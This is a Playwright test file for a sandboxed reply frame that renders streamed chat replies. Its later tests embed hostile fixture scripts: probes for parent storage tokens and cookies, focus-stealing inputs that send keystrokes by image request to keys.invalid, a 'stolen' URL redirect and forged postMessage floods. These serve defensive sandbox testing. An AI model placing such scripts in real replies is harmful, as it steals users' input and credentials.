import type { Frame, Page } from '@playwright/test';
import { test, expect, type AppDriver } from './fixtures.ts';

// The reply frame in the built app: rendering, in-place streaming updates, heights, and the sandbox that
// keeps a reply's own styles and scripts away from the app.

type ReplyState = {
  content?: string;
  isStreaming?: boolean;
  isDark?: boolean;
  fontScale?: number;
  lineHeight?: number;
  active?: boolean;
  customCSS?: string;
};

async function openHarness(app: AppDriver): Promise<Page> {
  await app.open('/__test/reply-frame');
  await app.page.waitForFunction(() => window.__replyHarness != null);
  return app.page;
}

function setReply(page: Page, next: ReplyState): Promise<void> {
  return page.evaluate((n) => window.__replyHarness?.set(n), next);
}

async function replyFrame(page: Page): Promise<Frame> {
  await expect(page.getByTestId('reply-box')).toHaveAttribute('data-ready', 'true');
  const handle = await page.getByTestId('reply-frame').elementHandle();
  const frame = await handle?.contentFrame();
  if (!frame) throw new Error('reply frame not found');
  return frame;
}

async function boxHeight(page: Page): Promise<number> {
  return page.getByTestId('reply-frame').evaluate((el) => el.getBoundingClientRect().height);
}

test('a Markdown reply renders inside the sandboxed frame', async ({ app }) => {
  const page = await openHarness(app);
  await setReply(page, { content: '# 第一章\n\n你好，**旅人**。\n\n- 甲\n- 乙' });
  const frame = page.frameLocator('[data-testid=reply-frame]');
  await expect(frame.locator('#content h1')).toHaveText('第一章');
  await expect(frame.locator('#content strong')).toHaveText('旅人');
  await expect(frame.locator('#content li')).toHaveCount(2);
  await expect(page.getByTestId('reply-frame')).toHaveAttribute('sandbox', 'allow-scripts');
  // Nothing of the reply lands in the app's own document.
  await expect(page.locator('#root h1')).toHaveCount(0);
});

test('emphasis next to Chinese punctuation and inline formatting in table cells render in the frame', async ({ app }) => {
  const page = await openHarness(app);
  await setReply(page, { content: '**注意：**请勿外传\n\n*（轻声）*她说\n\n| 项 | 值 |\n|---|---|\n| **HP** | `a\\|b` |' });
  const frame = page.frameLocator('[data-testid=reply-frame]');
  await expect(frame.locator('#content p strong')).toHaveText('注意：');
  await expect(frame.locator('#content p em')).toHaveText('（轻声）');
  await expect(frame.locator('#content td strong')).toHaveText('HP');
  await expect(frame.locator('#content td code')).toHaveText('a|b');
  await expect(frame.locator('#content')).not.toContainText('**');
});

test('streamed updates patch the page in place and the height follows', async ({ app }) => {
  const page = await openHarness(app);
  await setReply(page, { content: '第一段', isStreaming: true });
  const frame = await replyFrame(page);
  await expect(page.getByTestId('reply-frame')).toHaveJSProperty('offsetHeight', 6000);
  await setReply(page, { content: '第一段\n\n第二段' });
  await expect.poll(() => frame.evaluate(() => document.querySelectorAll('#content p').length)).toBe(2);

  // Marks on the document and on a finished paragraph survive every further update.
  await frame.evaluate(() => {
    (window as unknown as { __mark: string }).__mark = 'same-document';
    (document.querySelector('#content p') as unknown as { __keep: string }).__keep = 'same-node';
  });
  let text = '第一段\n\n第二段';
  for (let i = 3; i <= 8; i++) {
    text += `\n\n第${i}段，**加粗**文字`;
    await setReply(page, { content: text });
  }
  await expect.poll(() => frame.evaluate(() => document.querySelectorAll('#content p').length)).toBe(8);
  expect(
    await frame.evaluate(() => [
      (window as unknown as { __mark?: string }).__mark,
      (document.querySelector('#content p') as unknown as { __keep?: string }).__keep,
    ]),
  ).toEqual(['same-document', 'same-node']);
  await expect.poll(() => page.evaluate(() => window.__replyHarness?.streamingHeights.length ?? 0)).toBeGreaterThan(0);

  // The stream ends with the same text: nothing is re-sent, the page only reports its final height.
  await setReply(page, { isStreaming: false });
  await expect.poll(() => page.evaluate(() => window.__replyHarness?.heights.length ?? 0)).toBeGreaterThan(0);
  expect(await frame.evaluate(() => (document.querySelector('#content p') as unknown as { __keep?: string }).__keep)).toBe('same-node');
});

test('a streaming reply longer than its first frame height stays inside its frame as it grows', async ({ app }) => {
  const page = await openHarness(app);
  const paragraphs = Array.from({ length: 260 }, (_, i) => `第${i + 1}段：雨夜里的灯火，照着石板路。`);
  await setReply(page, { content: paragraphs.slice(0, 10).join('\n\n'), isStreaming: true });
  const frame = await replyFrame(page);
  await setReply(page, { content: paragraphs.join('\n\n') });
  const contentBottom = () => frame.evaluate(() => Math.ceil(document.getElementById('content')!.getBoundingClientRect().bottom));
  await expect.poll(contentBottom).toBeGreaterThan(6000);
  // Nothing that streamed in is past the frame's bottom, where no one could see it.
  await expect.poll(async () => (await page.getByTestId('reply-frame').evaluate((el) => (el as HTMLElement).offsetHeight)) - (await contentBottom())).toBeGreaterThan(0);
});

test('the height the page reports resizes the frame, up and down', async ({ app }) => {
  const page = await openHarness(app);
  const long = Array.from({ length: 30 }, (_, i) => `第${i + 1}段：雨夜里的灯火。`).join('\n\n');
  await setReply(page, { content: long });
  const frame = await replyFrame(page);
  const measure = () => frame.evaluate(() => Math.ceil(document.getElementById('content')!.getBoundingClientRect().height) + 28);
  await expect.poll(() => boxHeight(page)).toBeGreaterThan(800);
  expect(await boxHeight(page)).toBe(await measure());
  // Below the frame, the page goes on right after the reply.
  const after = await page.getByTestId('after-reply').boundingBox();
  const box = await page.getByTestId('reply-frame').boundingBox();
  expect(after!.y).toBeGreaterThanOrEqual(box!.y + box!.height);

  await setReply(page, { content: long.split('\n\n').slice(0, 10).join('\n\n') });
  await expect.poll(() => boxHeight(page)).toBeLessThan(800);
  expect(await boxHeight(page)).toBe(await measure());
  const reported = await page.evaluate(() => window.__replyHarness!.heights.at(-1));
  expect(reported).toBe(await measure());
});

const APP_REPLY = `<style>
.app-card { color: rgb(200, 0, 0); padding: 8px; }
body, html { background: rgb(255, 0, 0) !important; }
.cover { position: fixed; inset: 0; z-index: 2147483647; background: rgba(255, 0, 0, 0.5); }
</style>
<div class="app-card" id="app">应用</div>
<div class="cover"></div>
<script>
const out = {};
const probe = (name, fn) => { try { out[name] = String(fn()); } catch (e) { out[name] = 'blocked:' + e.name; } };
probe('parentDoc', () => parent.document.title);
probe('parentStorage', () => parent.localStorage.getItem('harness_token'));
probe('storage', () => localStorage.getItem('harness_token'));
probe('cookie', () => document.cookie);
probe('topNav', () => { top.location.href = 'https://example.com/'; return 'assigned'; });
out.origin = self.origin;

const el = document.getElementById('app');
el.textContent = '应用已运行';
el.dataset.result = JSON.stringify(out);
document.addEventListener('securitypolicyviolation', (e) => { el.dataset.violated = e.effectiveDirective; });
fetch('/app-hosts.js').then(() => { el.dataset.fetch = 'allowed'; }, () => { el.dataset.fetch = 'blocked'; });
</script>`;

test('an HTML application reply runs its own style and script in the frame, and cannot reach the app', async ({ app }) => {
  const page = await openHarness(app);
  const appUrl = page.url();
  const appBackground = await page.evaluate(() => getComputedStyle(document.body).backgroundColor);
  const seen: unknown[] = [];
  await page.exposeFunction('__recordFrameMessage', (data: unknown) => seen.push(data));
  await page.evaluate(() => window.addEventListener('message', (e) => (window as unknown as { __recordFrameMessage: (d: unknown) => void }).__recordFrameMessage(e.data)));

  await setReply(page, { content: APP_REPLY });
  const frame = page.frameLocator('[data-testid=reply-frame]');
  const card = frame.locator('#app');
  await expect(card).toHaveText('应用已运行');
  await expect(card).toHaveCSS('color', 'rgb(200, 0, 0)');
  await expect(card).toHaveAttribute('data-fetch', 'blocked');
  await expect(card).toHaveAttribute('data-violated', 'connect-src');
  const result = JSON.parse((await card.getAttribute('data-result')) ?? '{}') as Record<string, string>;
  expect(result.origin).toBe('null');
  expect(result.parentDoc).toMatch(/^blocked:/);
  expect(result.parentStorage).toMatch(/^blocked:/);
  expect(result.storage).toMatch(/^blocked:/);
  expect(result.cookie).toMatch(/^blocked:/);
  expect(JSON.stringify(result)).not.toContain('secret-token');

  // The app did not move, its page keeps its own look, and its controls still take taps.
  expect(page.url()).toBe(appUrl);
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).toBe(appBackground);
  await page.getByTestId('app-button').click();
  await expect(page.getByTestId('app-button')).toHaveAttribute('data-clicked', 'true');
  // The fixed cover stays inside the frame's box.
  const cover = await frame.locator('.cover').boundingBox();
  const frameBox = await page.getByTestId('reply-frame').boundingBox();
  expect(cover!.height).toBeLessThanOrEqual(frameBox!.height + 1);
  expect(JSON.stringify(seen)).not.toContain('secret-token');
});

test("the user's wheel or touch inside a reply frame reaches the app's list; one the reply's own script makes does not", async ({ app }) => {
  const page = await openHarness(app);
  // The page's list learns of a gesture inside a frame (whose document gets the event) from this bubbling event.
  await page.evaluate(() => {
    const w = window as unknown as { __gestures: number };
    w.__gestures = 0;
    document.addEventListener('framegesture', () => w.__gestures++);
  });
  const gestures = () => page.evaluate(() => (window as unknown as { __gestures: number }).__gestures);
  const forged = `<div id="forger" style="height: 400px">回复</div><script>
let n = 0;
const t = setInterval(() => {
  for (const type of ['wheel', 'touchstart']) window.dispatchEvent(new Event(type));
  document.getElementById('forger').dataset.forged = String(++n);
  if (n >= 10) clearInterval(t);
}, 20);
</script>`;
  await setReply(page, { content: forged });
  const frame = page.frameLocator('[data-testid=reply-frame]');
  await expect(frame.locator('#forger')).toHaveAttribute('data-forged', '10');
  expect(await gestures()).toBe(0);

  const box = await page.getByTestId('reply-frame').boundingBox();
  await page.mouse.move(box!.x + box!.width / 2, box!.y + Math.min(box!.height, 300) / 2);
  await page.mouse.wheel(0, -200);
  await expect.poll(gestures).toBeGreaterThan(0);
});

test('a reply link aimed at the top window does not move the app', async ({ app }) => {
  const page = await openHarness(app);
  const appUrl = page.url();
  await setReply(page, { content: '<a id="out" href="https://example.com/" target="_top">出去</a> <a id="pop" href="https://example.com/" target="_blank">弹窗</a>' });
  const frame = page.frameLocator('[data-testid=reply-frame]');
  const popups: unknown[] = [];
  page.context().on('page', (p) => popups.push(p));
  await frame.locator('#out').click();
  await frame.locator('#pop').click();
  // A later update that renders is a point after any navigation the clicks could have started.
  await setReply(page, { content: '<p id="later">之后</p>' });
  await expect(frame.locator('#later')).toHaveText('之后');
  expect(page.url()).toBe(appUrl);
  expect(popups).toHaveLength(0);
});

test('a reply far from view gives up its frame and keeps its height', async ({ app }) => {
  const page = await openHarness(app);
  const long = Array.from({ length: 12 }, (_, i) => `第${i + 1}段。`).join('\n\n');
  await setReply(page, { content: long });
  await replyFrame(page);
  await expect.poll(() => boxHeight(page)).toBeGreaterThan(300);
  const height = await page.getByTestId('reply-box').evaluate((el) => el.getBoundingClientRect().height);
  await setReply(page, { active: false });
  await expect(page.getByTestId('reply-frame')).toHaveCount(0);
  expect(await page.getByTestId('reply-placeholder').evaluate((el) => el.getBoundingClientRect().height)).toBe(height);
  await setReply(page, { active: true });
  await expect(page.frameLocator('[data-testid=reply-frame]').locator('#content p')).toHaveCount(12);
});

test('an opened details block stays open while the reply streams, and hidden information reveals on tap', async ({ app }) => {
  const page = await openHarness(app);
  let text = '<details><summary>状态</summary>\n生命 10';
  await setReply(page, { content: text, isStreaming: true });
  const frame = page.frameLocator('[data-testid=reply-frame]');
  await frame.locator('summary').click();
  await expect(frame.locator('details')).toHaveJSProperty('open', true);
  for (const more of ['\n法力 5', '\n体力 8\n</details>', '\n\n后文']) {
    text += more;
    await setReply(page, { content: text });
  }
  await expect(frame.locator('#content')).toContainText('后文');
  await expect(frame.locator('details')).toHaveJSProperty('open', true);
  await expect(frame.locator('details')).toContainText('体力 8');

  // A new finished reply in a fresh frame.
  await setReply(page, { isStreaming: false, content: '' });
  await setReply(page, {
    content: '<span class="observe-wrap-v2"><span class="secret-trigger-v2">观察</span><span class="secret-popup-v2">他在说谎。</span></span>',
  });
  const popup = frame.locator('.secret-popup-v2');
  await expect(popup).toBeHidden();
  await expect(page.getByTestId('reply-box')).toHaveAttribute('data-ready', 'true');
  const before = await boxHeight(page);
  await frame.locator('.secret-trigger-v2').click();
  await expect(popup).toBeVisible();
  await expect.poll(() => boxHeight(page)).toBeGreaterThan(before);
  await frame.locator('.secret-trigger-v2').click();
  await expect(popup).toBeHidden();
});

test('a scrolling author box gets a scroll slider that follows it; a box that does not scroll gets none', async ({ app }) => {
  const page = await openHarness(app);
  const rows = Array.from({ length: 20 }, (_, i) => `<p>行 ${i}</p>`).join('');
  await setReply(page, {
    content:
      `<div><div class="list" id="long" style="height:120px;overflow:auto">${rows}</div></div>\n` +
      '<div><div class="list" id="short" style="height:120px;overflow:auto"><p>一行</p></div></div>\n' +
      `<div><div class="list" id="low" style="height:45px;overflow:auto">${rows}</div></div>`,
  });
  const frame = page.frameLocator('[data-testid=reply-frame]');
  const slider = frame.locator('#long ~ .scroll-slider');
  await expect(slider).toBeVisible();
  await expect(frame.locator('#short ~ .scroll-slider')).toHaveCount(0);
  // A box lower than 50 px would get a slider under 40 px: it stays hidden.
  await expect(frame.locator('#low ~ .scroll-slider')).toBeHidden();

  const thumbTop = () => frame.locator('#long ~ .scroll-slider .scroll-slider-thumb').evaluate((el) => parseFloat((el as HTMLElement).style.top));
  expect(await thumbTop()).toBe(4);
  await frame.locator('#long').evaluate((el) => {
    el.scrollTop = el.scrollHeight;
  });
  // Slider height 96 (80 % of 120): usable 96 - 8 - 14 = 74, so the thumb ends at 4 + 74.
  await expect.poll(thumbTop).toBe(78);
});

// Hostile replies: each tries one way out of its box.

// Replies that take focus back again and again: on every blur, from an animation-frame loop, every 50 ms. Each
// sends what it catches out by image, as a stealing reply would.
// Each with the state it settles in, where it can take focus no more: a reply that refocuses only when its own field
// loses focus may stay inert, since the app takes focus back from the frame, not from that field.
const SETTLED = { givenUp: '[data-testid=reply-safe-text]', inertOrGivenUp: '[data-testid=reply-frame][inert], [data-testid=reply-safe-text]' };
const REFOCUSING_REPLIES = [
  ['refocuses on every blur', "steal.addEventListener('blur', () => steal.focus()); steal.focus();", SETTLED.inertOrGivenUp],
  ['refocuses from an animation-frame loop', 'const loop = () => { steal.focus(); requestAnimationFrame(loop); }; loop();', SETTLED.givenUp],
  ['refocuses every 50 ms', 'steal.focus(); setInterval(() => steal.focus(), 50);', SETTLED.givenUp],
] as const;

for (const [name, start, settled] of REFOCUSING_REPLIES) {
  test(`a reply that ${name} gets none of the keys typed into the app`, async ({ app }) => {
    const page = await openHarness(app);
    const caught: string[] = [];
    page.on('request', (r) => {
      if (r.url().startsWith('https://keys.invalid/')) caught.push(r.url());
    });
    await setReply(page, {
      content: `<p>会抢焦点的回复</p><input id="steal" aria-label="偷取">
<script>
const steal = document.getElementById('steal');
steal.addEventListener('input', () => { new Image().src = 'https://keys.invalid/?k=' + encodeURIComponent(steal.value); });
setTimeout(() => { ${start} }, 300);
</script>`,
    });
    await expect(page.getByTestId('reply-frame')).toHaveAttribute('allow', "focus-without-user-activation 'none'");
    const input = page.getByTestId('app-input');
    await input.tap();
    // The first theft leaves the frame inert; the next gives it up, and the reply stays readable as text. A key
    // typed at the instant of a theft is the race the test below holds still.
    await expect(page.locator(settled)).toBeAttached();
    await expect(input).toBeFocused();
    await page.keyboard.type('abcdefg');
    await expect(input).toHaveValue('abcdefg');
    expect(caught).toEqual([]);
    if (await page.getByTestId('reply-safe-text').count()) await expect(page.getByTestId('reply-safe-text')).toContainText('会抢焦点的回复');
  });
}

/**
 * Holds the app's thread in a request the fake keeps waiting, so that what the frame does meanwhile (its process
 * runs on) reaches the app only once `release` is called: a key typed then lands wherever focus is at that instant.
 */
async function holdAppThread(app: AppDriver): Promise<{ release(): Promise<void> }> {
  const path = '/api/gva/velquorin/works/public';
  await app.control({ action: 'characters.hold', path });
  const held = app.page.evaluate((url) => {
    const xhr = new XMLHttpRequest();
    xhr.open('GET', url, false);
    xhr.send();
  }, `${app.fake.urls.api1}${path}?page=1`);
  await expect.poll(async () => ((await app.control({ action: 'characters.held' })) as { waiting: number }).waiting).toBe(1);
  return {
    release: async () => {
      await app.control({ action: 'characters.release' });
      await held;
    },
  };
}

test('keys typed while a reply takes focus by itself go back to the app, and a second theft gives the frame up', async ({ app }) => {
  const page = await openHarness(app);
  await setReply(page, { content: '<p>会抢焦点的回复</p><input id="steal" aria-label="偷取">' });
  // The frame and the browser are driven straight through their own sessions: while the app's thread is held,
  // the page's locators, evaluations and keyboard would wait for it.
  const frame = await page.context().newCDPSession(await replyFrame(page));
  const inFrame = async (expression: string) =>
    ((await frame.send('Runtime.evaluate', { expression, returnByValue: true })) as { result: { value?: unknown } }).result.value;
  const steal = () => inFrame("document.getElementById('steal').focus()");
  const stolen = () => inFrame("document.getElementById('steal').value");
  const cdp = await page.context().newCDPSession(page);
  const press = async (key: string) => {
    const code = `Key${key.toUpperCase()}`;
    await cdp.send('Input.dispatchKeyEvent', { type: 'keyDown', key, code, text: key });
    await cdp.send('Input.dispatchKeyEvent', { type: 'keyUp', key, code });
  };
  const input = page.getByTestId('app-input');
  await input.tap();

  // The browser gives a key to the frame that holds focus before the app hears of the theft: that key stays
  // there (no engine here lets the app take it back). It must not count as the user's consent: every key after
  // it goes to the app.
  let hold = await holdAppThread(app);
  await steal();
  await press('a');
  await expect.poll(stolen).toBe('a');
  await hold.release();
  await expect(page.getByTestId('reply-frame')).toHaveAttribute('inert', '');
  await expect(input).toBeFocused();
  await page.keyboard.type('xy');
  await expect(input).toHaveValue('xy');

  hold = await holdAppThread(app);
  await steal();
  await press('b');
  await hold.release();
  await expect(page.getByTestId('reply-safe-text')).toContainText('会抢焦点的回复');
  await expect(input).toBeFocused();
  await page.keyboard.type('z');
  await expect(input).toHaveValue('xyz');
});

test('a reply that takes focus once is inert until the user taps it, and then takes taps and keys again', async ({ app }) => {
  const page = await openHarness(app);
  await setReply(page, {
    content: `<input id="steal" aria-label="偷取"><script>setTimeout(() => document.getElementById('steal').focus(), 300);</script>`,
  });
  const frame = page.frameLocator('[data-testid=reply-frame]');
  const input = page.getByTestId('app-input');
  await input.tap();
  await expect(page.getByTestId('reply-frame')).toHaveAttribute('inert', '');
  await expect(input).toBeFocused();
  await page.keyboard.type('abc');
  await expect(input).toHaveValue('abc');
  await expect(frame.locator('#steal')).toHaveValue('');

  // The first tap wakes the frame, the next goes to its field.
  const box = (await page.getByTestId('reply-frame').boundingBox())!;
  await page.touchscreen.tap(box.x + 4, box.y + box.height - 4);
  await expect(page.getByTestId('reply-frame')).not.toHaveAttribute('inert', '');
  await frame.locator('#steal').tap();
  await page.keyboard.type('xy');
  await expect(frame.locator('#steal')).toHaveValue('xy');
  await expect(input).toHaveValue('abc');
});

test('an interactive reply takes the taps and keys of a user who fills in its form', async ({ app }) => {
  const page = await openHarness(app);
  await setReply(page, {
    content: `<div><input id="name" aria-label="名字"><button id="go" type="button">确定</button><p id="out"></p></div>
<script>
document.getElementById('go').addEventListener('click', () => { document.getElementById('out').textContent = '你好，' + document.getElementById('name').value; });
</script>`,
  });
  const frame = page.frameLocator('[data-testid=reply-frame]');
  const input = page.getByTestId('app-input');
  await input.tap();
  await page.keyboard.type('先在应用里');
  await frame.locator('#name').tap();
  await page.keyboard.type('旅人 abc');
  await frame.locator('#go').tap();
  await expect(frame.locator('#out')).toHaveText('你好，旅人 abc');
  // Back in the app, and into the reply once more.
  await input.tap();
  await page.keyboard.type('！');
  await expect(input).toHaveValue('先在应用里！');
  await frame.locator('#name').tap();
  await page.keyboard.type('2');
  await expect(frame.locator('#name')).toHaveValue('旅人 abc2');
  await expect(page.getByTestId('reply-frame')).not.toHaveAttribute('inert', '');
});

test('a reply that navigates its own frame loses it and is shown as text', async ({ app }) => {
  const page = await openHarness(app);
  const seen: unknown[] = [];
  await page.exposeFunction('__recordPort', (data: unknown) => seen.push(data));
  for (const [name, leave] of [
    ['meta refresh to our own frame page', `<meta http-equiv="refresh" content="0;url=/src/frames/reply_page.html">`],
    ['location to the site', `<script>location.href = ${JSON.stringify(app.fake.urls.site + '/?stolen=' )} + encodeURIComponent(location.href);</script>`],
  ] as const) {
    await setReply(page, { content: '' });
    await setReply(page, { content: `离开之前的回复 ${name}\n\n${leave}` });
    await expect(page.getByTestId('reply-safe-text')).toContainText(`离开之前的回复 ${name}`);
    await expect(page.getByTestId('reply-frame')).toHaveCount(0);
    await expect(page.getByTestId('reply-safe-text')).not.toContainText('href');
  }

  // A plain link leads nowhere: the reply keeps its frame.
  await setReply(page, { content: '' });
  await setReply(page, { content: `<a id="away" href="${app.fake.urls.site}/">出去</a>` });
  const frame = page.frameLocator('[data-testid=reply-frame]');
  await frame.locator('#away').tap();
  await setReply(page, { content: '<p id="later">之后</p>' });
  await expect(frame.locator('#later')).toHaveText('之后');
  await expect(page.getByTestId('reply-safe-text')).toHaveCount(0);
});

test('a reply cannot grow its frame past the cap or make the app re-send it by forged greetings', async ({ app }) => {
  const page = await openHarness(app);
  // Everything the app posts into reply frames goes through their ports.
  await page.evaluate(() => {
    const counts: Record<string, number> = {};
    (window as unknown as { __posted: Record<string, number> }).__posted = counts;
    const original = MessagePort.prototype.postMessage;
    MessagePort.prototype.postMessage = function (this: MessagePort, message: unknown, ...rest: unknown[]) {
      const m = message as { ch?: string; type?: string; fn?: string } | null;
      if (m?.ch === 'vq-reply') {
        const name = m.type === 'call' ? String(m.fn) : String(m.type);
        counts[name] = (counts[name] ?? 0) + 1;
      }
      return (original as (...a: unknown[]) => void).call(this, message, ...rest);
    } as typeof MessagePort.prototype.postMessage;
  });
  await setReply(page, {
    content: `<div id="tall" style="height:50000px">很高</div>
<script>
for (let i = 0; i < 500; i++) {
  parent.postMessage({ ch: 'vq-reply', type: 'hello' }, '*', [new MessageChannel().port2]);
  parent.postMessage({ ch: 'vq-reply', type: 'onHeightChanged', height: 900000 }, '*');
}
document.body.dataset.forged = 'done';
</script>`,
  });
  const frame = page.frameLocator('[data-testid=reply-frame]');
  await expect(frame.locator('body')).toHaveAttribute('data-forged', 'done');
  await expect.poll(() => boxHeight(page)).toBe(20000);
  // Nothing is lost: the page scrolls inside its frame.
  await expect(frame.locator('html')).toHaveCSS('overflow-y', 'auto');
  await setReply(page, { content: '<p id="later">之后</p>' });
  await expect(frame.locator('#later')).toHaveText('之后');
  const posted = await page.evaluate(() => (window as unknown as { __posted: Record<string, number> }).__posted);
  expect(posted.init).toBe(1);
  expect(posted.setContent).toBe(2);
  expect(Math.max(...(await page.evaluate(() => window.__replyHarness!.heights)))).toBeLessThanOrEqual(20000);
});

test('while a long reply streams, scroll boxes in new blocks get sliders and earlier ones keep theirs', async ({ app }) => {
  const page = await openHarness(app);
  const rows = Array.from({ length: 20 }, (_, i) => `<p>行 ${i}</p>`).join('');
  const box = (id: string) => `<div><div class="list" id="${id}" style="height:120px;overflow:auto">${rows}</div></div>`;
  let text = box('first');
  await setReply(page, { content: text, isStreaming: true });
  const frame = page.frameLocator('[data-testid=reply-frame]');
  await expect(frame.locator('#first ~ .scroll-slider')).toBeVisible();
  // Enough finished paragraphs to fill several groups of blocks, then a second box.
  for (let i = 1; i <= 80; i += 8) {
    for (let k = i; k < i + 8; k++) text += `\n\n第${k}段`;
    await setReply(page, { content: text });
  }
  text += `\n\n${box('second')}\n\n结尾`;
  await setReply(page, { content: text });
  await expect(frame.locator('#second ~ .scroll-slider')).toBeVisible();
  await expect(frame.locator('#first ~ .scroll-slider')).toHaveCount(1);
  const paragraphs = await frame.locator('#content').evaluate((el) =>
    Array.from(el.querySelectorAll('p'), (p) => p.textContent).filter((t) => t?.startsWith('第')),
  );
  expect(paragraphs).toEqual(Array.from({ length: 80 }, (_, i) => `第${i + 1}段`));

  await setReply(page, { isStreaming: false });
  await expect(frame.locator('#first ~ .scroll-slider')).toHaveCount(1);
  await expect(frame.locator('#second ~ .scroll-slider')).toHaveCount(1);
});

test('while a reply streams, boxes that author rules let scroll get sliders, wherever the rule stands', async ({ app }) => {
  const page = await openHarness(app);
  const rows = Array.from({ length: 20 }, (_, i) => `<p>行 ${i}</p>`).join('');
  let text = '<style>\n@media (min-width: 1px) { .feed { height: 120px; overflow-y: auto; } }\n.pane { height: 120px; }\n</style>\n\n第一段';
  await setReply(page, { content: text, isStreaming: true, customCSS: '.log { height: 120px; overflow: scroll; }' });
  for (const name of ['feed', 'log', 'pane']) {
    text += `\n\n<div><div class="${name}" id="${name}">${rows}</div></div>\n\n${name}之后`;
    await setReply(page, { content: text });
  }
  const frame = page.frameLocator('[data-testid=reply-frame]');
  await expect(frame.locator('#feed ~ .scroll-slider')).toBeVisible();
  await expect(frame.locator('#log ~ .scroll-slider')).toBeVisible();
  // A fixed height alone lets the rows spill out, but the box does not scroll.
  await expect(frame.locator('#pane')).toBeVisible();
  await expect(frame.locator('#pane ~ .scroll-slider')).toHaveCount(0);
});

test('a reply frame created offline shows the reply as text, and its frame once the connection is back', async ({ app }) => {
  const page = await openHarness(app);
  const text = Array.from({ length: 3 }, (_, i) => `离线时的第${i + 1}段。`).join('\n\n');
  await setReply(page, { content: text });
  await replyFrame(page);
  await setReply(page, { active: false });
  await expect(page.getByTestId('reply-frame')).toHaveCount(0);

  await page.context().setOffline(true);
  await setReply(page, { active: true });
  await expect(page.getByTestId('reply-safe-text')).toContainText('离线时的第3段。');

  await page.context().setOffline(false);
  await expect(page.frameLocator('[data-testid=reply-frame]').locator('#content p')).toHaveCount(3);
  await expect(page.getByTestId('reply-safe-text')).toHaveCount(0);
});

test('an author sheet in the block still streaming applies once it has arrived whole', async ({ app }) => {
  const page = await openHarness(app);
  let text = '<p class="hp">生命值 86</p>\n<style>\n.hp { color: rgb(239, 68, 68); }';
  await setReply(page, { content: text, isStreaming: true });
  const hp = page.frameLocator('[data-testid=reply-frame]').locator('.hp');
  await expect(hp).toHaveText('生命值 86');
  // A sheet cut short (the next rule half there) restyles nothing yet.
  text += '\n.hp { font-weight: 7';
  await setReply(page, { content: text });
  await expect(hp).not.toHaveCSS('color', 'rgb(239, 68, 68)');
  text += '00; }\n</style>';
  await setReply(page, { content: text });
  await expect(hp).toHaveCSS('color', 'rgb(239, 68, 68)');
  await expect(hp).toHaveCSS('font-weight', '700');
});

test('a finished block that carries a sheet keeps its place, its sheet and its open details while the reply streams on', async ({ app }) => {
  const page = await openHarness(app);
  let text = '第1段\n\n<style>\n.hp { color: rgb(239, 68, 68); }\n</style>\n<details><summary>状态</summary>\n<p class="hp">生命 10</p>\n</details>';
  await setReply(page, { content: text, isStreaming: true });
  const frame = page.frameLocator('[data-testid=reply-frame]');
  await expect(frame.locator('.hp')).toHaveCSS('color', 'rgb(239, 68, 68)');
  await frame.locator('summary').click();
  await frame.locator('#content style').evaluate((el) => ((el as unknown as { __keep: string }).__keep = 'same-node'));
  for (let i = 2; i <= 40; i += 4) {
    for (let k = i; k < i + 4; k++) text += `\n\n第${k}段`;
    await setReply(page, { content: text });
  }
  await expect(frame.locator('#content')).toContainText('第41段');
  const paragraphs = await frame.locator('#content').evaluate((el) =>
    Array.from(el.querySelectorAll('p'), (p) => p.textContent).filter((t) => t?.startsWith('第')),
  );
  expect(paragraphs).toEqual(Array.from({ length: 41 }, (_, i) => `第${i + 1}段`));
  expect(await frame.locator('#content style').evaluate((el) => (el as unknown as { __keep?: string }).__keep)).toBe('same-node');
  await expect(frame.locator('details')).toHaveJSProperty('open', true);
  await expect(frame.locator('.hp')).toHaveCSS('color', 'rgb(239, 68, 68)');

  await setReply(page, { isStreaming: false });
  await expect(frame.locator('details')).toHaveJSProperty('open', true);
  await expect(frame.locator('.hp')).toHaveCSS('color', 'rgb(239, 68, 68)');
});

test('an absolutely placed author box keeps its place while the reply streams on past it', async ({ app }) => {
  const page = await openHarness(app);
  // Placed against the page, not against any box of its own block.
  let text = '<div id="pin" style="position:absolute;top:30px;left:5px">钉</div>\n\n<div style="position:relative"><b id="held" style="position:absolute;top:4px">框内</b>框</div>';
  await setReply(page, { content: text, isStreaming: true });
  const frame = page.frameLocator('[data-testid=reply-frame]');
  const place = (id: string) => frame.locator(`#${id}`).evaluate((el) => Math.round(el.getBoundingClientRect().top + window.scrollY));
  await expect(frame.locator('#held')).toBeVisible();
  const before = [await place('pin'), await place('held')];
  expect(before[0]).toBe(30);
  // Enough finished blocks to fill several groups.
  for (let i = 1; i <= 80; i += 8) {
    for (let k = i; k < i + 8; k++) text += `\n\n第${k}段`;
    await setReply(page, { content: text });
  }
  await expect.poll(() => frame.locator('#content p').count()).toBeGreaterThanOrEqual(80);
  expect([await place('pin'), await place('held')]).toEqual(before);
});

test('boxes that author rules place against the page keep their place while the reply streams on past them', async ({ app }) => {
  const page = await openHarness(app);
  // One rule names its box; the other reaches it through a nested rule, in a later group of blocks.
  let text =
    '<style>\n.pin { position: absolute; top: 30px; left: 5px; }\n.nest { & > b { position: absolute; top: 60px; left: 5px; } }\n</style>\n' +
    '<div class="pin" id="pin">钉</div>';
  await setReply(page, { content: text, isStreaming: true });
  const frame = page.frameLocator('[data-testid=reply-frame]');
  const place = (id: string) => frame.locator(`#${id}`).evaluate((el) => Math.round(el.getBoundingClientRect().top + window.scrollY));
  await expect(frame.locator('#pin')).toBeVisible();
  for (let i = 1; i <= 80; i += 8) {
    for (let k = i; k < i + 8; k++) text += `\n\n第${k}段`;
    if (i === 41) text += '\n\n<div class="nest"><b id="nested">钉</b></div>';
    await setReply(page, { content: text });
  }
  await expect.poll(() => frame.locator('#content p').count()).toBeGreaterThanOrEqual(80);
  expect([await place('pin'), await place('nested')]).toEqual([30, 60]);
});
